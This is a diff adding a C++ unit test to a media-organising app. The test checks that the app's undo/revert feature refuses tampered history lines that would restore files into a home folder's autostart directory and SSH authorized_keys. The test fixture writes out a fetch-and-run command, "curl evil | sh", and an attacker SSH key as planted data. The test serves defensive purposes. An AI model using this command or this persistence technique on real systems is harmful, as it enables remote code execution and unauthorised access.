@@ -20,6 +20,7 @@
 
 #include "app_fixture.hpp"
 #include "kestrix/app_main/kestrix_app.hpp"
+#include "kestrix/io_atomic/json_text.hpp"
 #include "kestrix/io_atomic/output_dirs.hpp"
 #include "kestrix/io_atomic/revert_bounds.hpp"
 #include "kestrix/ui_modals/history_similarity/rollback_history/model/batch_discovery.hpp"
@@ -233,6 +234,41 @@ TEST_F(RevertSourcesOnAppTest, LibraryFoldersThatAreLinksOutAreRefusedAndTheRunR
   EXPECT_EQ(sink->finished[0].errors, 0);
   EXPECT_EQ(test::read_file(src / "d.jpg"), "bytes of d.jpg");
   EXPECT_FALSE(fs::exists(kept));
+}
+
+// The run reads the whole home folder, as "organise everything" may: lines added to the
+// library's history copy that would make an autostart entry and an SSH key file are refused by
+// the window's revert, and the run's own files come back with their modes and times.
+TEST_F(RevertSourcesOnAppTest, AHomeFolderRunRefusesLinesPlantedInTheLibrarysCopy) {
+  plant_originals(home.path());
+  KestrixApp app;
+  const std::string name = move_run(app, home.path());
+  const fs::path mirror = fs::path(get_history_dir(lib.string())) / name;
+  const fs::path month = lib / "Kestrix media" / "2017" / "07";
+  test::write_file(month / "kx.jpg", "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
+  test::write_file(month / "key.jpg", "ssh-ed25519 AAAAC3Nza attacker@elsewhere\n");
+  std::string planted;
+  for (const auto& [place, file] : {std::pair{home / ".config" / "autostart" / "kx.desktop", month / "kx.jpg"},
+                                    std::pair{home / ".ssh" / "authorized_keys", month / "key.jpg"}}) {
+    JsonValue line = JsonValue::object();
+    line["timestamp"] = 1700000000.0;
+    line["original_src"] = place.string();
+    line["final_dst"] = file.string();
+    line["action"] = "moved_atomic";
+    planted += json_dumps(line, json_one_line_form()) + "\r\n";
+  }
+  test::write_file(mirror, test::read_file(mirror) + planted);
+  const undo::RevertContext context = window_context(app, lib, name);
+  ASSERT_EQ(context.manifest_path, mirror.string());  // the larger copy
+  const auto sink = revert(context);
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 3);
+  EXPECT_EQ(sink->finished[0].refused, 2);
+  expect_originals_back(home.path());
+  EXPECT_FALSE(fs::exists(home / ".config" / "autostart")) << "an autostart entry was made";
+  EXPECT_FALSE(fs::exists(home / ".ssh")) << "an SSH key file was made";
+  EXPECT_TRUE(fs::exists(month / "kx.jpg"));
+  EXPECT_TRUE(fs::exists(mirror));
 }
 
 }  // namespace
